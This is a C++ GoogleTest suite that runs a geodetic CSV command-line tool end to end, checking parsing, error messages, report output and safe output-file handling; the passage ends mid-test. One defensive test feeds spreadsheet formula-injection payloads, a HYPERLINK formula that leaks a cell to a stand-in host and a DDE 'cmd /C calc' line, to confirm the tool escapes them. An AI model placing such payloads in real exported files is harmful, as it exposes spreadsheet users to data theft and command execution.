// vorkelan-cli end to end: the program is run as a user would run it, and
// its output is Checked against the calculation the window runs.
#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <charconv>
#include <chrono>
#include <cmath>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <map>
#include <regex>
#include <sstream>
#include <string>
#include <string_view>
#include <thread>
#include <vector>

#include <fcntl.h>
#include <poll.h>
#include <pty.h>
#include <signal.h>
#include <sys/ioctl.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>

#include "calc/calculation.h"
#include "calc/stations.h"
#include "platform/file_system.h"
#include "text/units.h"
#include "calc/forward.h"
#include "batch/progress.h"
#include "text/ascii.h"
#include "gtx_grid.h"
#include "platform_test_support.h"

namespace vorkelan {
namespace {

const std::string kCli = VORKELAN_CLI;
const std::string kData = std::string(VORKELAN_TEST_DATA) + "/cli/";

const std::string kHeader =
    "lat1,lon1,h1,lat2,lon2,h2,ellipsoidal_distance,ellipsoidal_forward_azimuth,ellipsoidal_back_azimuth,"
    "mark_to_mark_distance,mark_to_mark_forward_azimuth,mark_to_mark_back_azimuth,distance_difference,"
    "forward_azimuth_difference,back_azimuth_difference\n";

struct CliRun {
    int status = -1;
    std::string out, err;
    long maxRssKb = 0;
};

using vorkelan::testing::readBytes;

// Test cases run as separate processes at the same time: each names its
// scratch files after its own process.
std::string tempPath(const char* name)
{
    return ::testing::TempDir() + "vorkelan_cli_" + std::to_string(::getpid()) + "_" + name;
}

// Runs command (a program and its arguments), input on standard input (or
// standard input opened on inFrom, when given); standard output goes to
// outTo when given.
CliRun runCommand(const std::vector<std::string>& command, const std::string& input = "",
                  const std::string& outTo = "", const std::string& inFrom = "")
{
    const std::string inPath = tempPath("in"), errPath = tempPath("err");
    const std::string outPath = outTo.empty() ? tempPath("out") : outTo;
    std::ofstream(inPath, std::ios::binary) << input;

    std::vector<char*> argv;
    for (const std::string& a : command) argv.push_back(const_cast<char*>(a.c_str()));
    argv.push_back(nullptr);

    const pid_t pid = fork();
    if (pid == 0) {
        const int in = open(inFrom.empty() ? inPath.c_str() : inFrom.c_str(), O_RDONLY);
        const int out = open(outPath.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        const int err = open(errPath.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        dup2(in, 0);
        dup2(out, 1);
        dup2(err, 2);
        execvp(argv[0], argv.data());
        _exit(127);
    }
    CliRun run;
    int status = 0;
    struct rusage usage {};
    wait4(pid, &status, 0, &usage);
    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    run.maxRssKb = usage.ru_maxrss;
    if (outTo.empty()) {
        run.out = readBytes(outPath);
        std::remove(outPath.c_str());
    }
    run.err = readBytes(errPath);
    std::remove(errPath.c_str());
    std::remove(inPath.c_str());
    return run;
}

// Runs the command line with the given arguments, as runCommand does.
CliRun runCli(const std::vector<std::string>& args, const std::string& input = "", const std::string& outTo = "",
              const std::string& inFrom = "")
{
    std::vector<std::string> command{kCli};
    command.insert(command.end(), args.begin(), args.end());
    return runCommand(command, input, outTo, inFrom);
}

std::string csvField(std::string_view text)
{
    if (text.find_first_of(",\"\r\n") == std::string::npos) return std::string(text);
    std::string q = "\"";
    for (char c : text) {
        if (c == '"') q += '"';
        q += c;
    }
    return q + "\"";
}

// The lines of an output, without their line ends.
std::vector<std::string> linesOf(const std::string& text)
{
    std::vector<std::string> lines;
    std::istringstream s(text);
    for (std::string line; std::getline(s, line);) lines.push_back(line);
    return lines;
}

struct Pair {
    std::string lat1, lon1, h1, lat2, lon2, h2;
};

CalcOutput windowResults(const Pair& p, const std::string& unit = "meter",
                         const std::string& format = "dd mm ss.ssss", CalcState* state = nullptr)
{
    CalcInput in;
    in.stations = {p.lat1, p.lon1, p.h1, p.lat2, p.lon2, p.h2};
    in.ComboBoxUnitText = unit;
    in.ComboBoxDegText = format;
    CalcState local;
    return Calculate(in, state ? *state : local);
}

// The nine boxes the window shows for the pair, as one CSV line after the
// input fields as the command line echoes them.
std::string expectedLine(const std::string& echoedInputs, const Pair& p, const std::string& unit = "meter",
                         const std::string& format = "dd mm ss.ssss")
{
    const CalcOutput r = windowResults(p, unit, format);
    std::string line = echoedInputs;
    for (const ResultField& box : r.fields) line += "," + csvField(TrimBlanks(box.text));
    return line + "\n";
}

const Pair kTokyo{"35 39 31.04", "139 44 43.6", "0", "35.71006 N", "139.810697 E", "0"};
const Pair kQuoted{"35,30", "139", "12.5", "35°39'31.04\"N", "139 44 43.6", "100"};
const Pair kSouthWest{"S 10 30", "W 20 15", "0", "-10.6", "-20.2", "1000"};
const Pair kPlain{"35", "139", "0", "35.1", "139", "0"};
const Pair kHeaderAsData{"lat1", "lon1", "h1", "lat2", "lon2", "h2"};

// Byte-order mark, CRLF, header, comments, blank lines, quoted fields with a
// comma and a doubled quote.
TEST(Cli, WritesWhatTheWindowShows)
{
    const CliRun run = runCli({kData + "stations.csv"});
    EXPECT_EQ(run.status, 0);
    EXPECT_EQ(run.err, "");
    const std::string expected =
        kHeader + expectedLine("35 39 31.04,139 44 43.6,0,35.71006 N,139.810697 E,0", kTokyo) +
        expectedLine("\"35,30\",139,12.5,\"35°39'31.04\"\"N\",139 44 43.6,100", kQuoted) +
        expectedLine("S 10 30,W 20 15,0,-10.6,-20.2,1000", kSouthWest);
    EXPECT_EQ(run.out, expected);
}

// The worked examples of each mode, kept as files: the program must write
// exactly the documented output, the README must show exactly these files,
// and the usage text names each example's command, so that none of them can
// drift apart.
struct WorkedExample {
    std::vector<std::string> mode;  // options, none for the default
    const char* name;
    const char* message;

    std::string Command() const
    {
        std::string command = "vorkelan-cli ";
        for (const std::string& option : mode) command += option + " ";
        return command + name + ".csv";
    }
};
const WorkedExample kWorkedExamples[] = {
    {{}, "pairs", "vorkelan-cli: line 6: cannot read lat1 \"abc\"\n"},
    {{"--forward"}, "forward", "vorkelan-cli: line 5: distance \"5\" is shorter than the height difference\n"},
    {{"--forward-space"}, "forward-space", "vorkelan-cli: line 5: zenith \"190\" is outside 0° to 180°\n"},
    {{"--convert", "--to", "jp9"}, "points", "vorkelan-cli: line 6: lat \"95\" is outside ±90°\n"},
    {{"--convert", "--from", "jp9", "--heights", "geoid"},
     "plane-points",
     "vorkelan-cli: line 5: x 100000000, y 0 in jp9 cannot be converted to latitude and longitude: outside the "
     "projection's domain\n"},
    {{"--stations", "jp9", "--heights", "geoid"}, "plane-pairs", "vorkelan-cli: line 5: cannot read x2 \"abc\"\n"},
};

TEST(Cli, ReadmeExamples)
{
    const std::string readme = readBytes(std::string(VORKELAN_TEST_DATA) + "/../../README.md");
    const std::string help = runCli({"--help"}).out;
    for (const WorkedExample& e : kWorkedExamples) {
        SCOPED_TRACE(e.name);
        const std::string file = std::string(e.name) + ".csv";
        const std::string input = readBytes(kData + file);
        const std::string expected = readBytes(kData + e.name + ".expected.csv");
        for (const char* jobs : {"1", "2"}) {
            SCOPED_TRACE(jobs);
            std::vector<std::string> args = e.mode;
            args.insert(args.end(), {"--jobs", jobs, kData + file});
            const CliRun run = runCli(args);
            EXPECT_EQ(run.status, 1);
            EXPECT_EQ(run.out, expected);
            EXPECT_EQ(run.err, e.message);
        }

        const std::size_t example = readme.find("With `" + file + "`:");
        ASSERT_NE(example, std::string::npos);
        EXPECT_NE(readme.find("```\n" + input + "```\n", example), std::string::npos) << "README shows another input";
        const std::string command = e.Command();
        EXPECT_NE(readme.find("`" + command + "` writes\n\n```\n" + expected + "```\n", example), std::string::npos)
            << "README shows another output";
        EXPECT_NE(help.find("\n  " + command + "\n"), std::string::npos) << "--help does not name " << command;
        const std::string message(e.message, std::strlen(e.message) - 1);
        EXPECT_NE(readme.find("`" + message + "`", example), std::string::npos) << "README shows another message";
    }
}

// The manual page shows the worked examples of the modes for plane
// coordinates as the program writes them: its EXAMPLES, as man shows them,
// hold each command and, under it, the example's output.
TEST(Cli, ManualPageExamples)
{
    if (std::system("command -v man > /dev/null 2>&1") != 0) GTEST_SKIP() << "man (Debian package man-db) not found";
    const std::string page = std::string(VORKELAN_TEST_DATA) + "/../../packaging/vorkelan-cli.1";
    const CliRun man = runCommand({"sh", "-c", "LC_ALL=C.UTF-8 MANWIDTH=400 MANPAGER=cat man -l \"$0\"", page});
    ASSERT_EQ(man.status, 0) << man.err;
    // As shown, without the indentation.
    std::string shown;
    std::istringstream lines(man.out);
    for (std::string line; std::getline(lines, line);) shown += line.substr(std::min(line.find_first_not_of(' '), line.size())) + "\n";
    for (const WorkedExample& e : kWorkedExamples) {
        if (e.mode.empty() || e.mode[0].rfind("--forward", 0) == 0) continue;
        SCOPED_TRACE(e.name);
        const std::string expected = readBytes(kData + e.name + ".expected.csv");
        EXPECT_NE(shown.find("$ " + e.Command() + "\n" + expected), std::string::npos)
            << "the manual page shows another output";
    }
}

TEST(Cli, ResultTextsAreTrimmedAndQuoted)
{
    const CliRun run = runCli({"-"}, "35 39 31.04,139 44 43.6,0,35.71006 N,139.810697 E,0\n");
    EXPECT_EQ(run.status, 0);
    // Distances carry thousands separators and seconds end in a double
    // quote, so those results are quoted.
    EXPECT_NE(run.out.find(",\"8,213.5"), std::string::npos) << run.out;
    EXPECT_NE(run.out.find("\"+ 45°57'"), std::string::npos) << run.out;
    EXPECT_NE(run.out.find("\"\"\","), std::string::npos) << run.out;
}

TEST(Cli, SameInputFromStandardInputOrFile)
{
    const std::string input = readBytes(kData + "stations.csv");
    const CliRun fromFile = runCli({kData + "stations.csv"});
    EXPECT_EQ(runCli({}, input).out, fromFile.out);
    EXPECT_EQ(runCli({"-"}, input).out, fromFile.out);
}

TEST(Cli, RecordErrorsAreNamedByLine)
{
    const CliRun run = runCli({kData + "errors.csv"});
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err,
              "vorkelan-cli: line 2: expected 6 fields, found 4\n"
              "vorkelan-cli: line 3: expected 6 fields, found 8\n"
              "vorkelan-cli: line 4: byte \\x0a is a control character\n"
              "vorkelan-cli: line 6: cannot read lat1 \"abc\"\n"
              "vorkelan-cli: line 6: cannot read lon2 \"xyz\"\n"
              "vorkelan-cli: line 7: lat1 \"1e308\" is outside ±90°\n"
              "vorkelan-cli: line 9: lon1 \"lon1\" is marked north or south\n"
              "vorkelan-cli: line 9: cannot read h1 \"h1\"\n"
              "vorkelan-cli: line 9: lon2 \"lon2\" is marked north or south\n"
              "vorkelan-cli: line 9: cannot read h2 \"h2\"\n");
    const std::string nineEmpty = ",,,,,,,,,\n";
    const std::string expected = kHeader + "35,139,0,35.1,,,,,,,,,,,\n" + "35,139,0,35.1,139,0" + nineEmpty +
                                 ",,,,," + nineEmpty + "abc,139,0,35.1,xyz,0" + nineEmpty +
                                 "1e308,139,0,35.1,139,0" + nineEmpty +
                                 expectedLine("35,139,0,35.1,139,0", kPlain) +
                                 expectedLine("lat1,lon1,h1,lat2,lon2,h2", kHeaderAsData);
    EXPECT_EQ(run.out, expected);
}

// Texts that cannot mean what they say are refused, each with a message
// naming its column, its text and the reason, instead of giving a plausible
// number; the record's fields are written back with empty results. Every
// mode reads stations alike.
TEST(Cli, RefusedTextsAreNamedWithTheReason)
{
    const std::vector<std::string> geoid = {"--heights", "geoid"};
    const std::vector<std::string> toJp9 = {"--convert", "--to", "jp9"};
    const std::vector<std::string> fromJp9 = {"--convert", "--from", "jp9"};
    const std::vector<std::string> stationsJp9 = {"--stations", "jp9"};
    const struct {
        std::vector<std::string> mode;
        std::string record;
        std::string messages;
    } cases[] = {
        {{}, "95,139,0,35,139,0", "lat1 \"95\" is outside ±90°"},
        {{}, "35,139,0,35-39-31,139,0", "lat2 \"35-39-31\" is outside ±90°"},
        {{}, "139.8 E,35.7,0,35,139,0", "lat1 \"139.8 E\" is marked east or west"},
        {{}, "35,139,0,35,35.7 N,0", "lon2 \"35.7 N\" is marked north or south"},
        {{}, "35,南139,0,35,139,0", "lon1 \"南139\" is marked north or south"},
        {{}, "35,139,25 m,35.1,139,0", "cannot read h1 \"25 m\""},
        {{}, "35,139,0,35.1,139,２５", "cannot read h2 \"２５\""},
        {{}, "W35,139,1O0,35.1,139,0", "lat1 \"W35\" is marked east or west\nvorkelan-cli: line 2: cannot read h1 \"1O0\""},
        {{}, "35,139,-7e6,36,140,-7e6", "cannot compute"},
        {geoid, "35,139,0,95,139,0", "lat2 \"95\" is outside ±90°"},
        {geoid, "W35,139,1O0,35.1,139,0", "lat1 \"W35\" is marked east or west\nvorkelan-cli: line 2: cannot read h1 \"1O0\""},
        {geoid, "35,139,-7e6,36,140,-7e6", "cannot compute"},
        {toJp9, "95,139,0", "lat \"95\" is outside ±90°"},
        {toJp9, "36,35.7 N,0", "lon \"35.7 N\" is marked north or south"},
        {toJp9, "東36,140,0", "lat \"東36\" is marked east or west"},
        {toJp9, "36,140,25 m", "cannot read h \"25 m\""},
        {fromJp9, "0,0,12.5m", "cannot read h \"12.5m\""},
        {fromJp9, "0,1e3 m,0", "cannot read y \"1e3 m\""},
        {stationsJp9, "0,0,0,100,100,1O0", "cannot read h2 \"1O0\""},
        {{"--forward", "--heights", "geoid"}, "35,139,25 m,0,10,0", "cannot read h1 \"25 m\""},
    };
    const std::map<std::string, std::string> good = {{"", "35,139,0,35.1,139,0"},
                                                     {"--heights", "35,139,0,35.1,139,0"},
                                                     {"--convert --to", "36,140,0"},
                                                     {"--convert --from", "0,0,0"},
                                                     {"--stations", "0,0,0,100,100,0"},
                                                     {"--forward", "35,139,0,0,10,0"}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.record);
        std::string mode = c.mode.empty() ? "" : c.mode[0];
        if (mode == "--convert") mode += " " + c.mode[1];
        const CliRun run = runCli(c.mode, good.at(mode) + "\n" + c.record + "\n");
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err, "vorkelan-cli: line 2: " + c.messages + "\n");
        const std::vector<std::string> lines = linesOf(run.out);  // the header, the computed and the refused record
        ASSERT_EQ(lines.size(), 3u) << run.out;
        EXPECT_FALSE(lines[1].ends_with(",,")) << lines[1];
        const auto commas = [](const std::string& t) { return std::count(t.begin(), t.end(), ','); };
        EXPECT_EQ(lines[2], c.record + std::string(commas(lines[0]) - commas(c.record), ','));
        if (c.mode.empty()) {
            EXPECT_EQ(run.out, kHeader + expectedLine(good.at(""), kPlain) + c.record + ",,,,,,,,,\n");
        }
    }
    // Empty heights are 0; the hemisphere words give the signs they stand for.
    const CliRun words = runCli({}, "南緯34度41分8.3秒,西経135度30分6.2秒,,北緯34.7,東経135.6, \n");
    EXPECT_EQ(words.status, 0);
    EXPECT_EQ(words.out, kHeader + expectedLine("南緯34度41分8.3秒,西経135度30分6.2秒,,北緯34.7,東経135.6, ",
                                                {"-34 41 8.3", "-135 30 6.2", "0", "34.7", "135.6", "0"}));
}

// A record holding a control byte is refused with a message naming its line
// and the byte: the coordinate reading would take the byte for a separator
// ("35\0.5" for 35°00′30″), and a terminal or a spreadsheet for a command.
// None of its bytes reaches standard output. A tab is no control byte.
TEST(Cli, RecordsWithControlBytesAreRefused)
{
    using namespace std::string_literals;
    const struct {
        const char* name;
        std::string record;
        const char* byte;
    } cases[] = {
        {"NUL inside a number", "35\0.5,139,0,35.1,139,0"s, "\\x00"},
        {"escape sequence", "35,139\x1b[2J,0,35.1,139,0", "\\x1b"},
        {"DEL", "35,139,0\x7f,35.1,139,0", "\\x7f"},
        {"lone CR", "35,139,0,35.1\r5,139,0", "\\x0d"},
        {"line break inside quotes", "\"35\n30\",139,0,35.1,139,0", "\\x0a"},
        {"CR LF inside quotes", "35,\"139\r\n44 43.6\",0,35.1,139,0", "\\x0d"},
        {"among the leading blanks", " \x01 35,139,0,35.1,139,0", "\\x01"},
        {"in a field beyond the sixth", "35,139,0,35.1,139,0,\x1b", "\\x1b"},
    };
    const std::string good = "35,139,0,35.1,139,0";
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const CliRun run = runCli({}, c.record + "\r\n" + good + "\n");
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err, std::string("vorkelan-cli: line 1: byte ") + c.byte + " is a control character\n");
        EXPECT_EQ(run.out, kHeader + ",,,,,,,,,,,,,,\n" + expectedLine(good, kPlain));
        EXPECT_EQ(runCli({"--report"}, c.record + "\n").out, "# line 1\n");
    }
    const CliRun tab = runCli({}, "35\t,139,0,35.1,139,0\n");
    EXPECT_EQ(tab.status, 0);
    EXPECT_EQ(tab.out, kHeader + expectedLine("35\t,139,0,35.1,139,0", kPlain));
}

// Fields echoed into the output that a spreadsheet would take for a formula
// (and run) get an apostrophe in front, which makes them text there; a
// signed number stays exactly as it is.
TEST(Cli, FormulasAreWrittenAsText)
{
    const struct {
        std::string field, written;
    } cases[] = {
        {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"@SUM(1)", "'@SUM(1)"},
        {"-x", "'-x"},
        {"+", "'+"},
        {"\t=1", "'\t=1"},
        {"-35.5", "-35.5"},
        {"+35", "+35"},
        {"-.5", "-.5"},
        {"- 35", "- 35"},
        {"35=", "35="},
        {" =1", " =1"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.field);
        const CliRun run = runCli({"--raw"}, csvField(c.field) + ",139,0,35.1,139,0\n");
        const std::string line = run.out.substr(run.out.find('\n') + 1);
        EXPECT_EQ(line.substr(0, c.written.size() + 1), c.written + ",") << line;
        const CliRun forward = runCli({"--forward"}, "35,139,0,0,10," + csvField(c.field) + "\n");
        EXPECT_NE(forward.out.find(",0,10," + c.written + ","), std::string::npos) << forward.out;
        const CliRun convert = runCli({"--convert", "--from", "jp9"}, "0,0," + csvField(c.field) + "\n");
        EXPECT_NE(convert.out.find("\n0,0," + c.written + ","), std::string::npos) << convert.out;
    }
}

TEST(Cli, HeightOverflowingInTheUnitCannotBeComputed)
{
    const CliRun run = runCli({"--unit", "mile"}, "\n\n35,139,2e305,35.1,139,0\n");
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, "vorkelan-cli: line 3: cannot compute\n");
    EXPECT_EQ(run.out, kHeader + "35,139,2e305,35.1,139,0,,,,,,,,,\n");
}

TEST(Cli, HeaderIsRecognisedOnlyAsTheFirstRecord)
{
    for (const char* header : {"lat1,lon1,h1,lat2,lon2,h2", "  LAT1 ,x", "\"Lat1\"", "lat1"}) {
        SCOPED_TRACE(header);
        const CliRun run = runCli({}, std::string("# pairs\n\n") + header + "\n35,139,0,35.1,139,0\n");
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.out, kHeader + expectedLine("35,139,0,35.1,139,0", kPlain));
    }
    // "lat1" reads as an angle (the letters separate, the digit stays), so a
    // repeated header is a record like any other.
    EXPECT_EQ(runCli({}, "35,139,0,35.1,139,0\nlat1,lon1,h1,lat2,lon2,h2\n").out,
              kHeader + expectedLine("35,139,0,35.1,139,0", kPlain) +
                  expectedLine("lat1,lon1,h1,lat2,lon2,h2", kHeaderAsData));
}

TEST(Cli, FormatAndUnitOptions)
{
    struct Case {
        std::vector<std::string> args;
        const char* unit;
        const char* format;
    };
    const Case cases[] = {
        {{"--angle-format", "deg"}, "meter", "dd.dddddddd"},
        {{"--angle-format=DD.DDDDDDDD"}, "meter", "dd.dddddddd"},
        {{"--angle-format", "dm", "--unit", "feet"}, "feet", "ddmm.mmmmmm"},
        {{"--unit", "Nautical Mile", "--angle-format", "DMS"}, "nautical mile", "dd mm ss.ssss"},
        {{"--unit=kilometer"}, "kilometer", "dd mm ss.ssss"},
    };
    const Pair pair{"35", "139", "10", "35.1", "139.2", "200"};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.unit + std::string(" ") + c.format);
        const CliRun run = runCli(c.args, "35,139,10,35.1,139.2,200\n");
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.out, kHeader + expectedLine("35,139,10,35.1,139.2,200", pair, c.unit, c.format));
    }
}

TEST(Cli, ReportOutput)
{
    const CliRun run = runCli({"--report", kData + "errors.csv"});
    EXPECT_EQ(run.status, 1);
    std::string expected = "# line 2\n# line 3\n# line 4\n# line 6\n";
    for (const auto& [line, pair] : {std::pair{7, Pair{"1e308", "139", "0", "35.1", "139", "0"}},
                                     std::pair{8, kPlain}, std::pair{9, kHeaderAsData}}) {
        CalcState state;
        windowResults(pair, "meter", "dd mm ss.ssss", &state);
        expected += "# line " + std::to_string(line) + "\n";
        for (const std::string& l : state.report.Lines()) expected += l + "\n";
    }
    EXPECT_EQ(run.out, expected);
    // For marks on one plumb line the zenith item holds a line break and
    // shows as two lines.
    const CliRun vertical = runCli({"--report"}, "10,20,0,10,20,5\n");
    EXPECT_NE(vertical.out.find("\n\n  Zenith = False !!\n"), std::string::npos) << vertical.out;
}

std::vector<std::string> splitPlainCsvLine(const std::string& line)
{
    std::vector<std::string> fields(1);
    for (char c : line) {
        if (c == ',') fields.emplace_back();
        else fields.back() += c;
    }
    return fields;
}

TEST(Cli, RawNumbersAreTheShortestRoundTrip)
{
    const std::vector<Pair> pairs = {kPlain, {"0", "0", "0", "0", "179.5", "0"}, {"10", "20", "0", "10", "20", "1"},
                                     {"-33.5", "151", "40", "51.5", "-0.1", "12"}};
    std::string input;
    for (const Pair& p : pairs) input += p.lat1 + "," + p.lon1 + "," + p.h1 + "," + p.lat2 + "," + p.lon2 + "," + p.h2 + "\n";
    input += "abc,1,2,3,4,5\n";
    const CliRun run = runCli({"--raw", "--unit", "mile"}, input);
    EXPECT_EQ(run.status, 1);

    std::istringstream lines(run.out);
    std::string line;
    std::getline(lines, line);
    EXPECT_EQ(line + "\n", kHeader);
    for (const Pair& p : pairs) {
        ASSERT_TRUE(std::getline(lines, line));
        SCOPED_TRACE(line);
        const std::vector<std::string> fields = splitPlainCsvLine(line);
        ASSERT_EQ(fields.size(), 15u);
        const CalcOutput r = windowResults(p, "mile");
        for (std::size_t i = 0; i < kResultCount; ++i) {
            const std::string& text = fields[6 + i];
            const double value = r.fields[i].value;
            if (std::isnan(value)) {
                EXPECT_EQ(text, "");
                continue;
            }
            char buf[32];
            const auto res = std::to_chars(buf, buf + sizeof buf, value);
            EXPECT_EQ(text, std::string(buf, res.ptr));
            EXPECT_EQ(std::strtod(text.c_str(), nullptr), value);
        }
    }
    ASSERT_TRUE(std::getline(lines, line));
    EXPECT_EQ(line, "abc,1,2,3,4,5,,,,,,,,,");
}

TEST(Cli, BadUsageWritesNothingToStandardOutput)
{
    const std::vector<std::vector<std::string>> cases = {
        {"--bogus"},
        {"-x"},
        {"--unit", "parsec"},
        {"--unit"},
        {"--angle-format", "radians"},
        {"--angle-format="},
        {"--report=yes"},
        {"--report", "--raw"},
        {"--jobs", "0"},
        {"--jobs=x"},
        {"--jobs", "+2"},
        {"--jobs", "257"},
        {"--jobs"},
        {"--forward", "--report"},
        {"--report", "--forward-space"},
        {"--forward", "--forward-space"},
        {"--input-encoding", "latin1"},
        {"--input-encoding"},
        {"a.csv", "b.csv"},
        {kData + "no_such_file.csv"},
        {kData},
    };
    for (const auto& args : cases) {
        SCOPED_TRACE(args.front());
        const CliRun run = runCli(args, "35,139,0,35.1,139,0\n");
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.out, "");
        EXPECT_TRUE(std::regex_match(run.err, std::regex("vorkelan-cli: [^\n]+\n"))) << run.err;
    }
}

// An input that opens but cannot be read (a folder on standard input, a
// file whose reads fail) is refused like one that cannot be opened: no
// header goes out ahead of the message.
TEST(Cli, UnreadableInputWritesNothingToStandardOutput)
{
    struct Case {
        std::vector<std::string> args;
        std::string inFrom;
        const char* err;
    };
    const Case cases[] = {
        {{}, kData, "vorkelan-cli: cannot read standard input: Is a directory\n"},
        {{"--report", "-"}, kData, "vorkelan-cli: cannot read standard input: Is a directory\n"},
        {{"/proc/self/mem"}, "", "vorkelan-cli: cannot read \"/proc/self/mem\": Input/output error\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.err);
        const CliRun run = runCli(c.args, "", "", c.inFrom);
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.out, "");
        EXPECT_EQ(run.err, c.err);
    }
}

// A full disk is a failure, not a success with a short output.
TEST(Cli, FailedOutputIsReported)
{
    for (const std::vector<std::string>& args : {std::vector<std::string>{}, {"--report"}, {"--help"}}) {
        const CliRun run = runCli(args, "35,139,0,35.1,139,0\n", "/dev/full");
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.err, "vorkelan-cli: cannot write the output: No space left on device\n");
    }
}

// --output FILE (-o) writes what standard output would get into FILE, which
// takes its new contents in one step once the run is complete: nothing on
// standard output, the same messages and status. "-" is standard output.
// An output that is the input, or cannot be written, is refused, and a run
// that fails on the way (here a read that fails in mid-file) leaves an
// earlier FILE as it was.
TEST(Cli, OutputFile)
{
    testing::ScratchDir dir;
    const std::string out = dir / "out.csv";
    const std::string input = dir / "pairs.csv";
    std::ofstream(input, std::ios::binary) << readBytes(kData + "pairs.csv");
    const CliRun plain = runCli({input});
    ASSERT_EQ(plain.status, 1);
    for (const std::vector<std::string>& option : {std::vector<std::string>{"-o", out}, {"--output", out},
                                                   {"--output=" + out}}) {
        SCOPED_TRACE(option.front());
        std::remove(out.c_str());
        std::vector<std::string> args = option;
        args.push_back(input);
        const CliRun run = runCli(args);
        EXPECT_EQ(run.status, plain.status);
        EXPECT_EQ(run.out, "");
        EXPECT_EQ(run.err, plain.err);
        EXPECT_EQ(readBytes(out), plain.out);
    }
    const CliRun toStandardOutput = runCli({"-o", "-", input});
    EXPECT_EQ(toStandardOutput.out, plain.out);
    // A device has nothing to replace: it is written to as it is.
    const CliRun discarded = runCli({"-o", "/dev/null", input});
    EXPECT_EQ(discarded.status, plain.status);
    EXPECT_EQ(discarded.out, "");
    EXPECT_EQ(discarded.err, plain.err);
    EXPECT_EQ(runCli({"-o", "/dev/stdout", input}).out, plain.out);

    ASSERT_EQ(::mkdir((dir / "sub").c_str(), 0777), 0);
    const struct {
        std::string output, err;
    } refusals[] = {
        {input, "\"" + input + "\" is the input file"},
        {dir / "sub/../pairs.csv", "\"" + (dir / "sub/../pairs.csv") + "\" is the input file"},
        {dir / "sub", "cannot write \"" + (dir / "sub") + "\": Is a directory"},
        {dir / "missing/out.csv", "cannot write \"" + (dir / "missing/out.csv") + "\": No such file or directory"},
    };
    for (const auto& r : refusals) {
        const CliRun run = runCli({"--output", r.output, input});
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.out, "");
        EXPECT_EQ(run.err, "vorkelan-cli: " + r.err + "\n");
    }
    EXPECT_EQ(readBytes(input), readBytes(kData + "pairs.csv"));

    const std::string longInput = dir / "long.csv";
    {
        std::ofstream f(longInput, std::ios::binary);
        for (int i = 0; i < 20000; ++i) f << "35,139,0,35.1,139,0\n";
    }
    const std::string before = readBytes(out);
    const CliRun cut = runCommand({"timeout", "60", "strace", "-o", "/dev/null", "-P", longInput, "-e", "trace=read",
                                   "-e", "inject=read:error=EIO:when=3", kCli, "-o", out, longInput});
    EXPECT_EQ(cut.status, 2);
    EXPECT_EQ(cut.err, "vorkelan-cli: cannot read \"" + longInput + "\": Input/output error\n");
    EXPECT_EQ(readBytes(out), before);
    EXPECT_EQ(testing::folderListing(dir.path()), "long.csv|out.csv|pairs.csv|sub");
}

// Killed in the middle of a run (here one reading a pipe that is still
// open), --output leaves the earlier FILE whole and nothing else behind:
// the new contents take FILE's place only once the run is complete.
TEST(Cli, OutputFileUnderKill)
{
    testing::ScratchDir dir;
    const std::string out = dir / "out.csv";
    std::ofstream(out, std::ios::binary) << "earlier\n";
    std::string records;
    for (int i = 0; i < 2000; ++i) records += "35." + std::to_string(i) + ",139,0,35.1,139,0\n";

    int feed[2];
    ASSERT_EQ(::pipe(feed), 0);
    const pid_t pid = ::fork();
    if (pid == 0) {
        ::dup2(feed[0], 0);
        ::close(feed[0]);
        ::close(feed[1]);
        ::execl(kCli.c_str(), kCli.c_str(), "--output", out.c_str(), static_cast<char*>(nullptr));
        ::_exit(127);
    }
    ::close(feed[0]);
    ASSERT_TRUE(vorkelan::WriteAll(feed[1], records));
    std::this_thread::sleep_for(std::chrono::milliseconds(300));  // taken in and written out
    ::kill(pid, SIGKILL);
    int status = 0;
    ::waitpid(pid, &status, 0);
    ::close(feed[1]);
    EXPECT_TRUE(WIFSIGNALED(status)) << "the run ended before it was killed";
    EXPECT_EQ(readBytes(out), "earlier\n");
    EXPECT_EQ(testing::folderListing(dir.path()), "out.csv");

    // Run to its end, the same records replace it.
    const CliRun whole = runCli({"-o", out}, records);
    EXPECT_EQ(whole.status, 0);
    EXPECT_EQ(readBytes(out), runCli({}, records).out);
}

// A system that takes nothing from a write without reporting an error is a
// failed output, not a reason to try again for ever (strace makes every
// write to the output file take nothing).
TEST(Cli, OutputThatTakesNothingIsAFailure)
{
    const std::string out = tempPath("takes_nothing");
    const CliRun run = runCommand({"timeout", "60", "strace", "-o", "/dev/null", "-P", out, "-e", "trace=write",
                                   "-e", "inject=write:retval=0", kCli},
                                  "35,139,0,35.1,139,0\n", out);
    std::remove(out.c_str());
    EXPECT_EQ(run.status, 2);
    EXPECT_EQ(run.err, "vorkelan-cli: cannot write the output: Input/output error\n");
}

// A read that fails in mid-file cuts the record it was in short: nothing is
// written for that record, and the run fails (strace fails the third read
// of the input file).
TEST(Cli, RecordCutByAReadErrorIsNotWritten)
{
    const std::string path = tempPath("cut.csv");
    const std::string good = "35,139,0,35.1,139,0\n";
    {
        std::ofstream f(path, std::ios::binary);
        for (int i = 0; i < 20000; ++i) f << good;  // several reads' worth
    }
